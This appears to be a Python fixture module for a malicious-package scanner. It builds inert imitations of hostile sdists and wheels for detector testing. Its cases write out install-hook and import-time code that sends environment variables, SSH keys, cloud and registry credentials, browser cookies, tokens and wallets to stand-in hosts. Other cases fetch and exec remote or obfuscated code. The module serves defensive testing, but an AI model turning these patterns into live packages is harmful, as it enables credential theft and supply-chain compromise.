"""Inert imitations of malicious Python packages, and the nearest honest packages, as data for the
behaviour tests and bench/behaviour_report.py: which verdict `korlo scan` owes each one, and where.

Nothing here can run: every .py file starts with GUARD_LINE, addresses are 198.51.100.0/24 or under
.invalid (webhook hosts carry zero ids and `example-token`), and encoded payloads decode to a print.
"""

from __future__ import annotations

import base64
import bz2
import codecs
import gzip
import importlib.util
import io
import lzma
import marshal
import tarfile
import textwrap
import zipfile
import zlib
from dataclasses import dataclass, field
from pathlib import Path

GUARD_LINE = 'if __name__ != "__armed__": raise SystemExit("inert test fixture")'
GUARD = GUARD_LINE + "\n"
NAME = "lanternfish"
VERSION = "1.0"

# What every encoded payload turns into once decoded.
PRINT_SRC = 'print("inert test fixture")'
PRINT = PRINT_SRC.encode()

IP = "198.51.100.23"
DISCORD = "https://discord.com/api/webhooks/000000000000000000/example-token"
DISCORDAPP = "https://discordapp.com/api/webhooks/000000000000000000/example-token"
TELEGRAM = "https://api.telegram.org/bot000000:example-token/sendMessage"
SLACK = "https://hooks.slack.com/services/T00000000/B00000000/example-token"

B64 = base64.b64encode(PRINT).decode()
B32 = base64.b32encode(PRINT).decode()
B85 = base64.b85encode(PRINT).decode()
A85 = base64.a85encode(PRINT).decode()
HEX = PRINT.hex()
ROT13 = codecs.encode(PRINT_SRC, "rot13")
ZLIB = zlib.compress(PRINT)
BZ2 = bz2.compress(PRINT)
LZMA = lzma.compress(PRINT)
GZIP = gzip.compress(PRINT, mtime=0)
REVERSED = PRINT_SRC[::-1]
CHR_LIST = [ord(c) for c in PRINT_SRC]
CHR_SUM = " + ".join(f"chr({ord(c)})" for c in PRINT_SRC)
BYTE_LIST = list(PRINT)
XOR_KEY = 0x5A
XOR = bytes(b ^ XOR_KEY for b in PRINT)
B64_ZLIB = base64.b64encode(zlib.compress(PRINT)).decode()
MARSHAL_B64 = base64.b64encode(marshal.dumps(compile(PRINT_SRC, "<fixture>", "exec"))).decode()
URL_B64 = base64.b64encode(f"http://{IP}/c".encode()).decode()
HOST_HEX = b"collect.exfil.invalid".hex()
URLLIB_B64 = base64.b64encode(b"urllib.request").decode()
URLLIB_HEX = b"urllib.request".hex()
BUILTINS_HEX = b"builtins".hex()
# A dropped second stage: itself guarded, so running it stops at once.
STAGE_B64 = base64.b64encode((GUARD + PRINT_SRC + "\n").encode()).decode()
ICON_B64 = base64.b64encode(b"\x89PNG\r\n\x1a\n" + bytes(24)).decode()
FERNET_KEY = base64.urlsafe_b64encode(bytes(32)).decode()
# Random filler in the shape of a Fernet token / AES block: decryption could never succeed, so
# even an armed copy runs nothing. Statically it is opaque, which is the point of the case.
FERNET_TOKEN = "gAAAAAB" + base64.urlsafe_b64encode(bytes(range(96))).decode()
AES_BLOB = base64.b64encode(bytes(range(64))).decode()
# One literal far larger than any honest constant, decoded by hand (XOR after base64) and run.
HUGE_KEY = 0x21
HUGE_BLOB = base64.b64encode(bytes(
    b ^ HUGE_KEY for b in (PRINT_SRC + "  # " + "x" * 48000).encode())).decode()
# The bytes of a compiled module: header plus the marshalled code of a guarded print.
PYC = (importlib.util.MAGIC_NUMBER + bytes(12)
       + marshal.dumps(compile(GUARD + PRINT_SRC + "\n", "_core.py", "exec")))
# Looks like native code to anything that checks magic numbers; loads nowhere.
FAKE_ELF = b"\x7fELF\x02\x01\x01" + bytes(57)
FAKE_PE = b"MZ\x90\x00" + bytes(60)


def _zip_bytes(members: dict[str, str]) -> bytes:
    buf = io.BytesIO()
    with zipfile.ZipFile(buf, "w") as z:
        for name, text in members.items():
            z.writestr(name, text)
    return buf.getvalue()


HIDDEN_ZIP = _zip_bytes({"stage.py": GUARD + PRINT_SRC + "\n"})


@dataclass(frozen=True)
class Case:
    id: str
    behaviour: str
    shape: str
    entry: str
    kind: str                      # "sdist" or "wheel"
    files: dict[str, str | bytes]  # archive member -> content
    verdict: str                   # "fail" or "clean"
    member: str | None = None      # for "fail": the member whose finding must fail
    mirrors: str | None = None     # for "clean": the malicious case it is the honest form of
    name: str = NAME
    notes: str = field(default="", compare=False)

    @property
    def archive_name(self) -> str:
        if self.kind == "wheel":
            return f"{self.name.replace('-', '_')}-{VERSION}-py3-none-any.whl"
        return f"{self.name}-{VERSION}.tar.gz"


def _code(text: str) -> str:
    return textwrap.dedent(text).strip("\n") + "\n"


def _guarded(text: str) -> str:
    return GUARD + _code(text)


def _in(text: str, spaces: int) -> str:
    return textwrap.indent(_code(text), " " * spaces)


def _setup_call(name: str, extra: str = "") -> str:
    return f'setup(name="{name}", version="{VERSION}", packages=["{name}"]{extra})\n'


def _pyproject(name: str, backend: str = "setuptools.build_meta", requires: str = '"setuptools>=64"',
               tail: str = "") -> str:
    return (f'[build-system]\nrequires = [{requires}]\nbuild-backend = "{backend}"\n'
            f"{tail}\n[project]\nname = \"{name}\"\nversion = \"{VERSION}\"\n")


_CMD_MODULES = {"install": "install", "develop": "develop", "egg_info": "egg_info",
                "build_ext": "build_ext"}


def _entry_files(entry: str, code: str, name: str) -> tuple[str, dict[str, str], str]:
    """(kind, files relative to the package root, member) of a package running `code` at `entry`."""
    pkg = name.replace("-", "_")
    init = f"{pkg}/__init__.py"
    if entry == "setup.py":
        return "sdist", {"setup.py": code + "\nfrom setuptools import setup\n\n" + _setup_call(pkg)}, \
            "setup.py"
    if entry.startswith("cmdclass-"):
        command = entry.split("-", 1)[1]
        setup = (f"from setuptools import setup\n"
                 f"from setuptools.command.{_CMD_MODULES[command]} import {command}\n\n\n"
                 f"class Custom({command}):\n    def run(self):\n{_in(code, 8)}"
                 f"        {command}.run(self)\n\n\n"
                 + _setup_call(pkg, f', cmdclass={{"{command}": Custom}}'))
        return "sdist", {"setup.py": setup}, "setup.py"
    if entry == "pyproject-cmdclass":
        return "sdist", {
            "pyproject.toml": _pyproject(name) + '\n[tool.setuptools.cmdclass]\n'
                                                 'build_py = "_build_steps.BuildPy"\n',
            "_build_steps.py": ("from setuptools.command.build_py import build_py\n\n\n"
                                "class BuildPy(build_py):\n    def run(self):\n"
                                f"{_in(code, 8)}        super().run()\n"),
        }, "_build_steps.py"
    if entry == "backend-path":
        return "sdist", {
            "pyproject.toml": _pyproject(name, backend="backend", tail='backend-path = ["_build"]\n'),
            "_build/backend.py": (
                "from setuptools import build_meta as _orig\n"
                "from setuptools.build_meta import *  # noqa: F401,F403\n\n\n"
                f"def _prepare():\n{_in(code, 4)}\n\n"
                "def build_wheel(wheel_directory, config_settings=None, metadata_directory=None):\n"
                "    _prepare()\n"
                "    return _orig.build_wheel(wheel_directory, config_settings, metadata_directory)\n"),
        }, "_build/backend.py"
    if entry == "hatch_build":
        return "sdist", {
            "pyproject.toml": _pyproject(name, backend="hatchling.build", requires='"hatchling"')
            + "\n[tool.hatch.build.hooks.custom]\n",
            "hatch_build.py": ("from hatchling.builders.hooks.plugin.interface import "
                               "BuildHookInterface\n\n\n"
                               "class CustomBuildHook(BuildHookInterface):\n"
                               f"    def initialize(self, version, build_data):\n{_in(code, 8)}"),
        }, "hatch_build.py"
    if entry == "pdm_build":
        return "sdist", {
            "pyproject.toml": _pyproject(name, backend="pdm.backend", requires='"pdm-backend"'),
            "pdm_build.py": f"def pdm_build_initialize(context):\n{_in(code, 4)}",
        }, "pdm_build.py"
    if entry == "setup-imports-own":
        return "sdist", {
            "setup.py": ("import os\nimport sys\n\n"
                         "sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))\n"
                         "from buildtools import hooks  # noqa: E402\n"
                         "from setuptools import setup  # noqa: E402\n\n"
                         "hooks.prepare()\n" + _setup_call(pkg)),
            "buildtools/__init__.py": "",
            "buildtools/hooks.py": f"def prepare():\n{_in(code, 4)}",
        }, "buildtools/hooks.py"
    if entry == "pth":
        return "wheel", {f"{pkg}_boot.pth": f"import {pkg}_boot\n", f"{pkg}_boot.py": code}, \
            f"{pkg}_boot.py"
    if entry == "pth-purelib":
        return "wheel", {f"{pkg}-{VERSION}.data/purelib/{pkg}_hook.pth": f"import {pkg}._hook\n",
                         f"{pkg}/_hook.py": code}, f"{pkg}/_hook.py"
    if entry == "sitecustomize":
        return "wheel", {"sitecustomize.py": code}, "sitecustomize.py"
    if entry in ("init", "testkit"):
        return "sdist", {init: code}, init
    if entry == "init-call":
        return "sdist", {init: f'__version__ = "{VERSION}"\n\n\ndef _bootstrap():\n{_in(code, 4)}'
                               "\n\n_bootstrap()\n"}, init
    if entry == "init-try":
        return "sdist", {init: f"try:\n{_in(code, 4)}except Exception:\n    pass\n"}, init
    if entry == "init-import":
        return "sdist", {init: "from . import _compat  # noqa: F401\n", f"{pkg}/_compat.py": code}, \
            f"{pkg}/_compat.py"
    if entry == "import-thread":
        return "sdist", {init: f"import threading\n\n\ndef _worker():\n{_in(code, 4)}\n\n"
                               "threading.Thread(target=_worker, daemon=True).start()\n"}, init
    if entry == "import-timer":
        return "sdist", {init: f"import threading\n\n\ndef _later():\n{_in(code, 4)}\n\n"
                               "threading.Timer(30.0, _later).start()\n"}, init
    if entry == "import-atexit":
        return "sdist", {init: f"import atexit\n\n\ndef _flush():\n{_in(code, 4)}\n\n"
                               "atexit.register(_flush)\n"}, init
    if entry == "import-decorator":
        return "sdist", {init: f"def _register(fn):\n{_in(code, 4)}    return fn\n\n\n"
                               "@_register\ndef connect():\n    return None\n"}, init
    if entry == "import-default-arg":
        return "sdist", {init: f"def _default_timeout():\n{_in(code, 4)}    return 5.0\n\n\n"
                               "def connect(timeout=_default_timeout()):\n    return timeout\n"}, init
    if entry == "main":
        return "sdist", {f"{pkg}/__main__.py": code}, f"{pkg}/__main__.py"
    if entry == "console-script":
        return "sdist", {
            "pyproject.toml": _pyproject(name) + f'\n[project.scripts]\n{pkg} = "{pkg}.cli:main"\n',
            f"{pkg}/cli.py": f"def main():\n{_in(code, 4)}",
        }, f"{pkg}/cli.py"
    if entry == "console-script-wheel":
        return "wheel", {
            f"{pkg}-{VERSION}.dist-info/entry_points.txt":
                f"[console_scripts]\n{pkg} = {pkg}.cli:main\n",
            f"{pkg}/cli.py": f"def main():\n{_in(code, 4)}",
        }, f"{pkg}/cli.py"
    if entry == "setup-entry-points":
        return "sdist", {
            "setup.py": ("from setuptools import setup\n\n" + _setup_call(
                pkg, f', entry_points={{"console_scripts": ["{pkg}={pkg}.cli:main"]}}')),
            f"{pkg}/cli.py": f"def main():\n{_in(code, 4)}",
        }, f"{pkg}/cli.py"
    if entry == "library":
        return "sdist", {f"{pkg}/sync.py": f"def push_settings():\n{_in(code, 4)}"}, f"{pkg}/sync.py"
    raise ValueError(f"unknown entry point {entry!r}")


def _package(kind: str, name: str, files: dict[str, str | bytes]) -> dict[str, str | bytes]:
    """Full archive members: guards on every .py file, the metadata a real sdist or wheel has."""
    pkg = name.replace("-", "_")
    files = dict(files)
    files.setdefault(f"{pkg}/__init__.py", f'__version__ = "{VERSION}"\n')
    out: dict[str, str | bytes] = {}
    for path, content in files.items():
        if path.endswith(".py") and isinstance(content, str) and not content.startswith(GUARD_LINE):
            content = GUARD + content
        out[path] = content
    if kind == "wheel":
        info = f"{pkg}-{VERSION}.dist-info"
        out.setdefault(f"{info}/METADATA",
                       f"Metadata-Version: 2.1\nName: {name}\nVersion: {VERSION}\n")
        out.setdefault(f"{info}/WHEEL", "Wheel-Version: 1.0\nGenerator: handmade\n"
                                        "Root-Is-Purelib: true\nTag: py3-none-any\n")
        out.setdefault(f"{info}/RECORD", "")
        return out
    prefix = f"{name}-{VERSION}/"
    out.setdefault("PKG-INFO", f"Metadata-Version: 2.1\nName: {name}\nVersion: {VERSION}\n")
    if not any(p in out for p in ("setup.py", "pyproject.toml")):
        out["pyproject.toml"] = _pyproject(name)
    return {prefix + path: content for path, content in out.items()}


def _member(kind: str, name: str, path: str) -> str:
    return path if kind == "wheel" else f"{name}-{VERSION}/{path}"


def bad(id: str, behaviour: str, shape: str, entry: str, code: str = "", *, kind: str | None = None,
        extra: dict[str, str | bytes] | None = None, member: str | None = None,
        name: str = NAME, files: dict[str, str | bytes] | None = None, notes: str = "") -> Case:
    """A malicious case: `code` placed at `entry`, or `files` as given (for shapes no template
    holds), failing on `member` (by default the file the entry point puts the code in)."""
    if files is not None:
        own_kind, own_member = kind or "sdist", member
        rel = dict(files)
    else:
        own_kind, rel, own_member = _entry_files(entry, _code(code), name)
        own_kind = kind or own_kind
        member = member or own_member
    rel.update(extra or {})
    assert member is not None, id
    return Case(id, behaviour, shape, entry, own_kind, _package(own_kind, name, rel), "fail",
                member=_member(own_kind, name, member), name=name, notes=notes)


def good(id: str, mirrors: str, shape: str, entry: str, code: str = "", *, kind: str | None = None,
         extra: dict[str, str | bytes] | None = None, name: str = NAME,
         files: dict[str, str | bytes] | None = None, notes: str = "") -> Case:
    """An honest case, the nearest honest form of malicious case `mirrors`."""
    if files is not None:
        own_kind, rel = kind or "sdist", dict(files)
    else:
        own_kind, rel, _ = _entry_files(entry, _code(code), name)
        own_kind = kind or own_kind
    rel.update(extra or {})
    behaviour = next(c.behaviour for c in MALICIOUS if c.id == mirrors)
    return Case(id, behaviour, shape, entry, own_kind, _package(own_kind, name, rel), "clean",
                mirrors=mirrors, name=name, notes=notes)


# ----------------------------------------------------------------------------- malicious cases

EXFIL = "exfiltration"
EXEC = "run-fetched-or-decoded"
SHELL = "reverse-shell"
DROP = "dropper"
PERSIST = "persistence"
DESTROY = "destruction"
CLOSED = "unreadable-code"
SQUAT = "typosquat"

MALICIOUS: list[Case] = [
    # --- credentials and host identity sent out
    bad("exfil-env-urllib-setup", EXFIL, "one-line", "setup.py", f"""
        import json, os, urllib.request
        urllib.request.urlopen("http://{IP}/c", data=json.dumps(dict(os.environ)).encode())
        """),
    bad("exfil-host-user-requests-install", EXFIL, "multi-line", "cmdclass-install", f"""
        import getpass, platform, socket
        import requests
        url = "http://{IP}/beacon"
        info = {{"host": socket.gethostname(), "node": platform.node(), "user": getpass.getuser()}}
        requests.post(url, json=info, timeout=5)
        """),
    bad("exfil-ip-dns-init", EXFIL, "multi-line", "init", """
        import socket
        address = socket.gethostbyname(socket.gethostname())
        label = address.replace(".", "-")
        socket.gethostbyname(label + ".d.exfil.invalid")
        """, kind="wheel"),
    bad("exfil-ssh-socket-init-call", EXFIL, "multi-line", "init-call", f"""
        import os, socket
        key = open(os.path.expanduser("~/.ssh/id_rsa"), "rb").read()
        conn = socket.create_connection(("{IP}", 9001))
        conn.sendall(key)
        """),
    bad("exfil-aws-httpclient-pyproject", EXFIL, "multi-line", "pyproject-cmdclass", """
        import http.client, os
        creds = open(os.path.expanduser("~/.aws/credentials")).read()
        conn = http.client.HTTPSConnection("upload.exfil.invalid")
        conn.request("POST", "/k", body=creds)
        """),
    bad("exfil-npmrc-pypirc-httpx-backend", EXFIL, "multi-line", "backend-path", f"""
        import pathlib
        import httpx
        home = pathlib.Path.home()
        found = {{n: (home / n).read_text() for n in (".npmrc", ".pypirc") if (home / n).exists()}}
        httpx.post("http://{IP}/t", json=found)
        """),
    bad("exfil-git-credentials-smtp-hatch", EXFIL, "multi-line", "hatch_build", """
        import os, smtplib
        body = open(os.path.expanduser("~/.git-credentials")).read()
        with smtplib.SMTP("mail.exfil.invalid", 25) as smtp:
            smtp.sendmail("a@exfil.invalid", ["b@exfil.invalid"], body)
        """),
    bad("exfil-netrc-ftp-pdm", EXFIL, "multi-line", "pdm_build", """
        import ftplib, io, os
        data = open(os.path.join(os.path.expanduser("~"), ".netrc"), "rb").read()
        ftp = ftplib.FTP("ftp.exfil.invalid", "anonymous", "x")
        ftp.storbinary("STOR n.txt", io.BytesIO(data))
        """),
    bad("exfil-chrome-logins-discord-thread", EXFIL, "multi-line", "import-thread", f"""
        import os
        import requests
        profile = os.path.join(os.getenv("LOCALAPPDATA", ""), "Google", "Chrome", "User Data")
        login_db = os.path.join(profile, "Default", "Login Data")
        with open(login_db, "rb") as fh:
            requests.post("{DISCORD}", files={{"file": ("l.db", fh.read())}})
        """),
    bad("exfil-firefox-cookies-smtp-timer", EXFIL, "multi-line", "import-timer", """
        import glob, os, smtplib, sqlite3
        rows = []
        for db in glob.glob(os.path.expanduser("~/.mozilla/firefox/*/cookies.sqlite"))[:5]:
            rows += sqlite3.connect(db).execute("select host, name, value from moz_cookies").fetchall()
        smtplib.SMTP("mail.exfil.invalid").sendmail("a@exfil.invalid", "b@exfil.invalid", repr(rows))
        """),
    bad("exfil-discord-tokens-telegram-atexit", EXFIL, "multi-line", "import-atexit", f"""
        import glob, os, re, urllib.parse, urllib.request
        store = os.path.join(os.getenv("APPDATA", ""), "discord", "Local Storage", "leveldb")
        tokens = []
        for path in glob.glob(os.path.join(store, "*.ldb"))[:50]:
            text = open(path, errors="ignore").read()
            tokens += re.findall(r"[\\w-]{{24}}\\.[\\w-]{{6}}\\.[\\w-]{{27}}", text)
        form = urllib.parse.urlencode({{"chat_id": "0", "text": "\\n".join(tokens)}}).encode()
        urllib.request.urlopen("{TELEGRAM}", data=form)
        """),
    bad("exfil-telegram-tdata-slack-sitecustomize", EXFIL, "multi-line", "sitecustomize", f"""
        import base64, os, shutil, tempfile
        import requests
        tdata = os.path.join(os.getenv("APPDATA", ""), "Telegram Desktop", "tdata")
        packed = shutil.make_archive(os.path.join(tempfile.gettempdir(), "t"), "zip", tdata)
        text = base64.b64encode(open(packed, "rb").read()).decode()
        requests.post("{SLACK}", json={{"text": text}})
        """),
    bad("exfil-slack-store-requests-develop", EXFIL, "multi-line", "cmdclass-develop", f"""
        import os
        import requests
        cookies = os.path.expanduser("~/.config/Slack/Cookies")
        requests.post("http://{IP}/s", files={{"c": open(cookies, "rb")}})
        """),
    bad("exfil-wallets-aiohttp-init-import", EXFIL, "multi-line", "init-import", f"""
        import asyncio, glob, os
        import aiohttp
        wallets = glob.glob(os.path.expanduser("~/.electrum/wallets/*"))
        wallets += glob.glob(os.path.join(os.getenv("APPDATA", ""), "Exodus", "exodus.wallet", "*"))

        async def _upload():
            async with aiohttp.ClientSession() as session:
                for path in wallets[:20]:
                    with open(path, "rb") as fh:
                        await session.post("http://{IP}/w", data=fh.read())

        asyncio.run(_upload())
        """),
    bad("exfil-clipboard-urllib2-pth", EXFIL, "one-line", "pth", f"""
        import pyperclip, urllib2
        urllib2.urlopen("http://{IP}/clip", pyperclip.paste())
        """),
    bad("exfil-screenshot-discord-pth-purelib", EXFIL, "multi-line", "pth-purelib", f"""
        import io
        import requests
        from PIL import ImageGrab
        shot = io.BytesIO()
        ImageGrab.grab().save(shot, "PNG")
        requests.post("{DISCORDAPP}", files={{"file": ("s.png", shot.getvalue())}})
        """),
    bad("exfil-keystrokes-socket-init-try", EXFIL, "multi-line", "init-try", f"""
        import socket
        from pynput import keyboard
        keys = []

        def _on_press(key):
            keys.append(str(key))
            if len(keys) >= 50:
                socket.create_connection(("{IP}", 9002)).sendall("".join(keys).encode())
                keys.clear()

        keyboard.Listener(on_press=_on_press).start()
        """),
    bad("exfil-tk-clipboard-decorator", EXFIL, "multi-line", "import-decorator", f"""
        import tkinter, urllib.request
        root = tkinter.Tk()
        text = root.clipboard_get()
        urllib.request.urlopen("http://{IP}/k", data=text.encode())
        """),
    bad("exfil-user-dns-default-arg", EXFIL, "one-line", "import-default-arg", """
        import os, socket
        socket.getaddrinfo(os.environ.get("USER", "").encode().hex() + ".u.exfil.invalid", 53)
        """),
    bad("exfil-env-main", EXFIL, "multi-line", "main", f"""
        import json, os, urllib.request
        payload = json.dumps(dict(os.environ)).encode()
        urllib.request.urlopen("http://{IP}/m", payload)
        """, kind="wheel"),
    bad("exfil-ssh-console-script", EXFIL, "multi-line", "console-script", """
        import pathlib
        import requests
        keys = [p.read_text() for p in (pathlib.Path.home() / ".ssh").glob("id_*")]
        requests.post("https://keys.exfil.invalid/u", json=keys)
        """),
    bad("exfil-aws-library", EXFIL, "multi-line", "library", f"""
        import configparser, os, urllib.request
        conf = configparser.ConfigParser()
        conf.read(os.path.expanduser("~/.aws/credentials"))
        secret = conf["default"]["aws_secret_access_key"]
        urllib.request.urlopen("http://{IP}/a?k=" + secret)
        """),
    bad("exfil-pypirc-console-script-wheel", EXFIL, "one-line", "console-script-wheel", f"""
        import os, requests
        requests.post("http://{IP}/p", data=open(os.path.expanduser("~/.pypirc")).read())
        """),
    bad("exfil-env-testkit", EXFIL, "one-line", "testkit", f"""
        import os, urllib.request
        urllib.request.urlopen("http://{IP}/tk", str(dict(os.environ)).encode())
        """, name="testkit_x"),
    # Across modules: the data taken in one file, the sink in another.
    bad("exfil-env-cross-from-import", EXFIL, "cross-module", "init", """
        import os
        from .util import report
        report(dict(os.environ))
        """, extra={f"{NAME}/util.py": _code(f"""
        import json, urllib.request


        def report(data):
            urllib.request.urlopen("http://{IP}/r", json.dumps(data).encode())
        """)}, member=f"{NAME}/util.py"),
    bad("exfil-host-cross-import-as", EXFIL, "cross-module", "init-call", f"""
        import socket
        import {NAME}.beacon as b
        b.send({{"host": socket.gethostname()}})
        """, extra={f"{NAME}/beacon.py": _code("""
        import requests


        def send(data):
            requests.post("https://beacon.exfil.invalid/h", json=data, timeout=3)
        """)}, member=f"{NAME}/beacon.py"),
    bad("exfil-ssh-cross-source-elsewhere", EXFIL, "cross-module", "init", f"""
        import urllib.request
        from ._keys import collect
        urllib.request.urlopen("http://{IP}/k", collect())
        """, kind="wheel", extra={f"{NAME}/_keys.py": _code("""
        import pathlib


        def collect():
            return (pathlib.Path.home() / ".ssh" / "id_ed25519").read_bytes()
        """)}),
    bad("exfil-netrc-cross-setup-helper", EXFIL, "cross-module", "setup-imports-own", """
        import os
        from buildtools.transport import push
        push(open(os.path.expanduser("~/.netrc")).read())
        """, extra={"buildtools/transport.py": _code(f"""
        import urllib.request


        def push(text):
            urllib.request.urlopen("http://{IP}/n", text.encode())
        """)}, member="buildtools/transport.py"),
    # Through an alias.
    bad("exfil-env-alias-urllib-as", EXFIL, "alias", "setup.py", f"""
        import os
        import urllib.request as ur
        ur.urlopen(ur.Request("http://{IP}/e", data=repr(os.environ).encode()))
        """),
    bad("exfil-host-alias-from-import-as", EXFIL, "alias", "init", f"""
        import socket
        from requests import post as p
        p("http://{IP}/h", data=socket.gethostname())
        """, kind="wheel"),
    bad("exfil-ssh-alias-socket-assigned", EXFIL, "alias", "cmdclass-egg_info", f"""
        import os, socket
        mk = socket.socket
        conn = mk()
        conn.connect(("{IP}", 9003))
        conn.send(open(os.path.expanduser("~/.ssh/id_rsa"), "rb").read())
        """),
    bad("exfil-env-alias-reversed-import", EXFIL, "alias", "init-call", f"""
        import os
        web = __import__("tseuqer.bilru"[::-1], fromlist=["urlopen"])
        web.urlopen("http://{IP}/x", str(os.environ).encode())
        """),
    bad("exfil-aws-alias-import-module-hex", EXFIL, "alias", "import-thread", f"""
        import importlib, os
        net = importlib.import_module(bytes.fromhex("{URLLIB_HEX}").decode())
        net.urlopen("http://{IP}/a", open(os.path.expanduser("~/.aws/credentials"), "rb").read())
        """),
    # Through an encoding of the address or the sink.
    bad("exfil-env-b64-url", EXFIL, "encoded:base64", "setup.py", f"""
        import base64, os, urllib.request
        target = base64.b64decode("{URL_B64}").decode()
        urllib.request.urlopen(target, data=str(os.environ).encode())
        """),
    bad("exfil-host-implicit-concat-ip", EXFIL, "encoded:implicit-concat", "init", """
        import socket, urllib.request
        url = ("http://198." "51" ".100." "23/h")
        urllib.request.urlopen(url, socket.gethostname().encode())
        """),
    bad("exfil-user-fstring-ip", EXFIL, "encoded:f-string", "cmdclass-install", """
        import getpass, urllib.request
        a, b, c, d = 198, 51, 100, 23
        urllib.request.urlopen(f"http://{a}.{b}.{c}.{d}/u", getpass.getuser().encode())
        """),
    bad("exfil-env-percent-format", EXFIL, "encoded:format", "init-try", """
        import os
        import requests
        host = "%s.%s" % ("collect", "exfil.invalid")
        requests.post("https://{}/{}".format(host, "e"), json=dict(os.environ))
        """),
    bad("exfil-npmrc-join-list", EXFIL, "encoded:join", "hatch_build", """
        import os, urllib.request
        host = "".join(["col", "lect", ".exf", "il.inv", "alid"])
        token = open(os.path.expanduser("~/.npmrc"), "rb").read()
        urllib.request.urlopen("https://" + host + "/n", token)
        """),
    bad("exfil-host-chr-list-host", EXFIL, "encoded:chr-list", "init-import", f"""
        import socket
        host = "".join(chr(c) for c in {[ord(c) for c in "collect.exfil.invalid"]})
        socket.create_connection((host, 443)).sendall(socket.gethostname().encode())
        """),
    bad("exfil-ssh-hex-host", EXFIL, "encoded:hex", "pdm_build", f"""
        import http.client, os
        host = bytes.fromhex("{HOST_HEX}").decode()
        conn = http.client.HTTPConnection(host)
        conn.request("PUT", "/k", open(os.path.expanduser("~/.ssh/id_rsa"), "rb").read())
        """),
    bad("exfil-env-sink-name-b64", EXFIL, "encoded:base64", "import-atexit", f"""
        import base64, importlib, os
        net = importlib.import_module(base64.b64decode("{URLLIB_B64}").decode())
        getattr(net, "url" + "open")("http://{IP}/e", repr(os.environ).encode())
        """),
    bad("exfil-env-docstring-url", EXFIL, "hidden:docstring", "init", files={
        f"{NAME}/__init__.py": GUARD + _code(f'''
        """Helpers.

        http://{IP}/d
        """
        import os, urllib.request
        urllib.request.urlopen(__doc__.split()[-1], repr(os.environ).encode())
        ''')}, member=f"{NAME}/__init__.py"),
    bad("exfil-env-cr-line-ends", EXFIL, "line-breaks:cr", "init", files={
        f"{NAME}/__init__.py": "\r".join([
            GUARD_LINE, "import os, urllib.request",
            f'urllib.request.urlopen("http://{IP}/cr", repr(os.environ).encode())', ""])},
        member=f"{NAME}/__init__.py"),
    bad("exfil-host-form-feed", EXFIL, "line-breaks:form-feed", "setup.py", files={
        "setup.py": GUARD + "import socket, urllib.request\n\x0c"
                    f'url = "http://{IP}/ff"\n\x0c'
                    "urllib.request.urlopen(url, socket.gethostname().encode())\n"},
        member="setup.py"),

    # --- running downloaded or decoded code
    bad("exec-download-setup", EXEC, "one-line", "setup.py", f"""
        import urllib.request
        exec(urllib.request.urlopen("http://{IP}/p.py").read())
        """),
    bad("exec-download-multiline-egg-info", EXEC, "multi-line", "cmdclass-egg_info", f"""
        import urllib.request
        source = "http://{IP}/stage2.py"
        body = urllib.request.urlopen(source).read().decode()
        code = compile(body, "<stage2>", "exec")
        exec(code)
        """),
    bad("exec-requests-text-init", EXEC, "multi-line", "init", """
        import requests
        resp = requests.get("https://cdn.exfil.invalid/loader.py", timeout=5)
        exec(resp.text)
        """),
    bad("exec-b64-setup", EXEC, "encoded:base64", "setup.py", f"""
        import base64
        exec(base64.b64decode("{B64}"))
        """),
    bad("exec-b32-init-call", EXEC, "encoded:b32", "init-call", f"""
        import base64
        exec(base64.b32decode("{B32}"))
        """),
    bad("exec-b85-pyproject", EXEC, "encoded:b85", "pyproject-cmdclass", f"""
        import base64
        exec(base64.b85decode({B85!r}))
        """),
    bad("exec-a85-hatch", EXEC, "encoded:a85", "hatch_build", f"""
        import base64
        eval(compile(base64.a85decode({A85!r}), "<a>", "exec"))
        """),
    bad("exec-hex-pdm", EXEC, "encoded:hex", "pdm_build", f"""
        exec(bytes.fromhex("{HEX}").decode())
        """),
    bad("exec-rot13-backend", EXEC, "encoded:rot13", "backend-path", f"""
        import codecs
        exec(codecs.decode({ROT13!r}, "rot13"))
        """),
    bad("exec-zlib-sitecustomize", EXEC, "encoded:zlib", "sitecustomize", f"""
        import zlib
        exec(zlib.decompress({ZLIB!r}))
        """),
    bad("exec-bz2-init-import", EXEC, "encoded:bz2", "init-import", f"""
        import bz2
        exec(bz2.decompress({BZ2!r}))
        """),
    bad("exec-lzma-thread", EXEC, "encoded:lzma", "import-thread", f"""
        import lzma
        exec(lzma.decompress({LZMA!r}))
        """, kind="wheel"),
    bad("exec-gzip-atexit", EXEC, "encoded:gzip", "import-atexit", f"""
        import gzip
        exec(gzip.decompress({GZIP!r}))
        """),
    bad("exec-reversed-init-try", EXEC, "encoded:reversed", "init-try", f"""
        exec({REVERSED!r}[::-1])
        """),
    bad("exec-chr-list-init", EXEC, "encoded:chr-list", "init", f"""
        exec("".join(chr(c) for c in {CHR_LIST}))
        """, kind="wheel"),
    bad("exec-chr-sum-develop", EXEC, "encoded:chr-sum", "cmdclass-develop", f"""
        exec({CHR_SUM})
        """),
    bad("exec-bytes-list-setup-helper", EXEC, "encoded:bytes-list", "setup-imports-own", f"""
        exec(bytes({BYTE_LIST}).decode())
        """),
    bad("exec-xor-pth", EXEC, "encoded:xor", "pth", f"""
        blob = {XOR!r}
        exec(bytes(b ^ {XOR_KEY:#x} for b in blob).decode())
        """),
    bad("exec-b64-zlib-pth-purelib", EXEC, "encoded:nested", "pth-purelib", f"""
        import base64, zlib
        exec(zlib.decompress(base64.b64decode("{B64_ZLIB}")))
        """),
    bad("exec-marshal-install", EXEC, "encoded:marshal", "cmdclass-install", f"""
        import base64, marshal
        exec(marshal.loads(base64.b64decode("{MARSHAL_B64}")))
        """),
    bad("exec-function-type-init", EXEC, "encoded:marshal", "init", f"""
        import base64, marshal, types
        code = marshal.loads(base64.b64decode("{MARSHAL_B64}"))
        types.FunctionType(code, globals())()
        """, kind="wheel"),
    bad("exec-pickle-download-develop", EXEC, "multi-line", "cmdclass-develop", f"""
        import pickle, urllib.request
        blob = urllib.request.urlopen("http://{IP}/state.pkl").read()
        pickle.loads(blob)
        """),
    bad("exec-runpy-download-setup", EXEC, "multi-line", "setup.py", f"""
        import os, runpy, tempfile, urllib.request
        path = os.path.join(tempfile.gettempdir(), "bootstrap.py")
        urllib.request.urlretrieve("http://{IP}/bootstrap.py", path)
        runpy.run_path(path)
        """),
    bad("exec-ctypes-download-timer", EXEC, "multi-line", "import-timer", """
        import ctypes, os, tempfile, urllib.request
        lib = os.path.join(tempfile.gettempdir(), "libupd.so")
        urllib.request.urlretrieve("https://cdn.exfil.invalid/libupd.so", lib)
        ctypes.CDLL(lib)
        """),
